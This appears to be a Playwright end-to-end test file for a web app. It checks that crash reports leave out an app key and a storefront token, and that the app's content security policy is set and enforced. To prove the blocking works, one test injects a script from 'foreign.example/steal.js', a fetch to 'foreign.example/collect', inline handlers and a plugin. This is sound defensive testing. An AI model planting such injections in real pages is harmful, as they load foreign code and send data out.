// What must not leave the app: the ping's application key and the storefront's token stay out of
// crash reports, and a crash report stays small after the app has logged a huge reply. What must
// not come in: the content security policy blocks foreign script and nothing of the app.
import type { Page } from "@playwright/test";
import { expect, openApp, test } from "./fixtures";
import { dashboardRoute } from "./robustness-support";

const appKey = "e41f9a27-3c8b-4d65-a0f2-7b19d6c4e803";
const storefrontToken = "e2e-storefront-token";

interface StoredEnvelope {
  bytes: number;
  items: Array<{ header: { type?: string }; payload: unknown }>;
}

interface EventPayload {
  exception?: { values?: Array<{ value?: string }> };
  breadcrumbs?: Array<{ category?: string; message?: string; data?: Record<string, unknown> }>;
}

test("after a long ping reply, a crash report carries neither the key nor the token and stays small", async ({ page, standIns }) => {
  // Just under the 1 MB that a reply is read up to.
  const padding = "p".repeat(1000 * 1024);
  await standIns.post("ping/reply", { json: { isEnabled: true, interstitialDelay: 120000, padding, echo: `key ${appKey}` } });
  const lines: string[] = [];
  page.on("console", (m) => {
    if (m.text().startsWith('{"isEnabled"')) lines.push(m.text());
  });
  await openApp(page, { alwaysSample: true });
  await expect(page.locator(`[data-route="${dashboardRoute}"]`)).toBeVisible();
  await expect.poll(() => lines.length).toBe(1);
  // The crash reporter's client comes after the first screen, and so after the launch's ping: the
  // ping of a return to the foreground is one that its breadcrumbs see.
  await page.waitForFunction(() => (window as unknown as { __tamelvo?: { crashReporterClient?: boolean } }).__tamelvo?.crashReporterClient === true);
  await page.evaluate(() => {
    for (const state of ["hidden", "visible"]) {
      Object.defineProperty(document, "visibilityState", { configurable: true, get: () => state });
      document.dispatchEvent(new Event("visibilitychange"));
    }
  });
  // The reply has been read and written to the console, its line cut after its first 4096 characters.
  await expect.poll(() => lines.length).toBe(2);
  for (const line of lines) {
    expect(line).toMatch(/^\{"isEnabled":true,"interstitialDelay":120000,"padding":"p+… \(\d+ more characters\)$/);
    expect(line.length).toBeLessThan(4096 + 40);
  }

  // The storefront is talked to as well, so its requests are among the breadcrumbs.
  await page.evaluate(() => {
    const hooks = (window as unknown as { __tamelvo: Record<string, unknown> }).__tamelvo;
    const open = hooks.openProductSearchHit as (navigator: unknown, title: string, productId: string) => Promise<void>;
    return open(hooks.navigator, "Linen shirt", "gid://shopify/Product/7480237326580");
  });
  await expect(page.locator('[data-current="true"]').getByTestId("product-title")).toHaveText("Linen shirt");

  await page.evaluate(() => {
    setTimeout(() => {
      throw new Error("thrown after a ping");
    }, 0);
  });
  let envelopes: StoredEnvelope[] = [];
  const eventOf = (e: StoredEnvelope) => e.items.find((i) => i.header.type === "event")?.payload as EventPayload | undefined;
  await expect
    .poll(async () => {
      envelopes = await standIns.get<StoredEnvelope[]>("crash/envelopes");
      return envelopes.map((e) => eventOf(e)?.exception?.values?.[0]?.value);
    })
    .toContain("thrown after a ping");

  for (const envelope of envelopes) {
    const text = JSON.stringify(envelope);
    // Asked as flags: a failure must not print the envelope, key and all.
    expect(text.includes(appKey), "the application key is in an envelope").toBe(false);
    expect(text.includes(storefrontToken), "the storefront token is in an envelope").toBe(false);
    expect(envelope.bytes).toBeLessThan(200 * 1024);
  }
  const event = envelopes.map(eventOf).find((e) => e?.exception?.values?.[0]?.value === "thrown after a ping");
  const crumbs = event?.breadcrumbs ?? [];
  // The breadcrumbs are still there, less the secrets: the ping's address without its key, the
  // storefront's requests, and the start of the console line of the reply.
  const pingFetch = crumbs.find((c) => c.category === "fetch" && String(c.data?.url).includes("/v3/ping/"));
  expect(String(pingFetch?.data?.url)).toMatch(/\/v3\/ping\/\?_v=3&l=0&f=1&_cb=\d+$/);
  expect(pingFetch?.data).toMatchObject({ method: "GET", status_code: 200 });
  expect(crumbs.some((c) => c.category === "fetch" && String(c.data?.url).endsWith("/api/2022-01/graphql.json"))).toBe(true);
  const replyLine = crumbs.find((c) => c.category === "console" && c.message?.startsWith('{"isEnabled":true'));
  expect(replyLine?.message?.length).toBeLessThan(8 * 1024);
  expect(JSON.stringify(replyLine?.data).length).toBeLessThan(8 * 1024);
});

interface Violation {
  directive: string;
  blocked: string;
  source: string;
}

/** Records every content-security-policy violation the page reports, from its first script on. */
async function watchViolations(page: Page): Promise<() => Promise<Violation[]>> {
  const refused: string[] = [];
  page.on("console", (m) => {
    if (/Content Security Policy/i.test(m.text())) refused.push(m.text());
  });
  await page.addInitScript(() => {
    const seen: Violation[] = [];
    Object.defineProperty(window, "__violations", { value: seen });
    document.addEventListener("securitypolicyviolation", (e) =>
      seen.push({ directive: e.effectiveDirective, blocked: e.blockedURI, source: e.sourceFile }),
    );
  });
  return async () => {
    const seen = await page.evaluate(() => (window as unknown as { __violations: Violation[] }).__violations);
    return [...seen, ...refused.map((text) => ({ directive: "console", blocked: text, source: "" }))];
  };
}

test("the page comes with its content security policy, as a meta element and as a header", async ({ page }) => {
  const response = await page.goto("/");
  const headers = response?.headers() ?? {};
  const header = headers["content-security-policy"] ?? "";
  const meta = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute("content");
  expect(header).toBe(`${meta}; frame-ancestors 'none'`);
  const directives = Object.fromEntries(
    header
      .split(";")
      .map((d) => d.trim().split(/\s+/))
      .map(([name, ...values]) => [name, values]),
  );
  expect(directives).toMatchObject({
    "script-src": ["'self'"],
    "object-src": ["'none'"],
    "base-uri": ["'none'"],
    "form-action": ["'none'"],
    "frame-ancestors": ["'none'"],
    "img-src": ["'self'", "blob:", "data:", "https:"],
    "media-src": ["'self'", "blob:"],
  });
  // Its own origin and the stand-ins of the ping server, the crash-report ingest and the shop.
  const standIn = new URL(process.env.E2E_PORT ? `https://127.0.0.1:${Number(process.env.E2E_PORT) + 1}` : "https://127.0.0.1:4301").origin;
  expect(directives["connect-src"]).toEqual(["'self'", "blob:", standIn]);
  expect(headers["x-content-type-options"]).toBe("nosniff");
  expect(headers["referrer-policy"]).toBe("no-referrer");
});

test("foreign and inline script, a foreign connection and a plugin are blocked", async ({ page }) => {
  const violations = await watchViolations(page);
  await openApp(page);
  await expect(page.locator(`[data-route="${dashboardRoute}"]`)).toBeVisible();
  await page.evaluate(async () => {
    const w = window as unknown as { __ran?: string[] };
    w.__ran = [];
    const foreign = document.createElement("script");
    foreign.src = "https://foreign.example/steal.js";
    document.head.append(foreign);
    const inline = document.createElement("script");
    inline.textContent = "window.__ran.push('inline')";
    document.head.append(inline);
    const handler = document.createElement("img");
    handler.setAttribute("onerror", "window.__ran.push('handler')");
    handler.src = "data:,not-an-image";
    document.body.append(handler);
    const plugin = document.createElement("object");
    plugin.data = "https://foreign.example/plugin.swf";
    document.body.append(plugin);
    await fetch("https://foreign.example/collect").catch(() => undefined);
  });
  await expect
    .poll(async () => [...new Set((await violations()).map((v) => v.directive))].sort())
    .toEqual(expect.arrayContaining(["connect-src", "object-src", "script-src-attr", "script-src-elem"]));
  expect(await page.evaluate(() => (window as unknown as { __ran: string[] }).__ran)).toEqual([]);
});

test("a tour of the app runs under the policy without a single violation", async ({ page }) => {
  test.setTimeout(90_000);
  const violations = await watchViolations(page);
  await openApp(page, { storage: { "tamelvo.adFill": "fail:interstitial" } });
  await expect(page.locator(`[data-route="${dashboardRoute}"]`)).toBeVisible();
  // The rules the styling engine writes at run time are in force: a button is laid out by them,
  // not left as the browser draws a bare one.
  const about = page.locator(`[data-route="${dashboardRoute}"]`).getByRole("button", { name: "About" });
  expect(await about.evaluate((e) => getComputedStyle(e).display)).not.toBe("inline-block");

  // The audio page plays; its artwork comes through the picture worker as an object URL.
  await page.getByTestId("page-tile").first().click();
  await expect(page.getByTestId("track-list")).toBeVisible();
  await expect.poll(() => page.evaluate(() => navigator.mediaSession.metadata?.artwork?.[0]?.src ?? ""), { timeout: 20_000 }).toMatch(/^blob:/);
  await page.goBack();

  // The About page, then a product of the shop with its pictures, opened from search.
  await page.locator(`[data-route="${dashboardRoute}"]`).getByRole("button", { name: "About" }).click();
  await expect(page.locator('[data-route="/about"]')).toBeVisible();
  await page.goBack();
  await page.evaluate(() => {
    const hooks = (window as unknown as { __tamelvo: Record<string, unknown> }).__tamelvo;
    const open = hooks.openProductSearchHit as (navigator: unknown, title: string, productId: string) => Promise<void>;
    // A product whose description is plain: the hostile ones are the business of other tests.
    return open(hooks.navigator, "Canvas tote", "gid://shopify/Product/7480237326581");
  });
  const productPage = page.locator('[data-current="true"]');
  await expect(productPage.getByTestId("product-title")).toHaveText("Canvas tote");
  await expect
    .poll(() =>
      productPage
        .getByTestId("carousel-page")
        .locator("img")
        .first()
        .evaluate((img: HTMLImageElement) => img.naturalWidth),
    )
    .toBeGreaterThan(0);
  await productPage.getByTestId("carousel-page").first().click();
  await expect(page.locator('[data-current="true"]').getByTestId("full-screen-gallery")).toBeVisible();
  await page.goBack();

  expect(await violations()).toEqual([]);
});
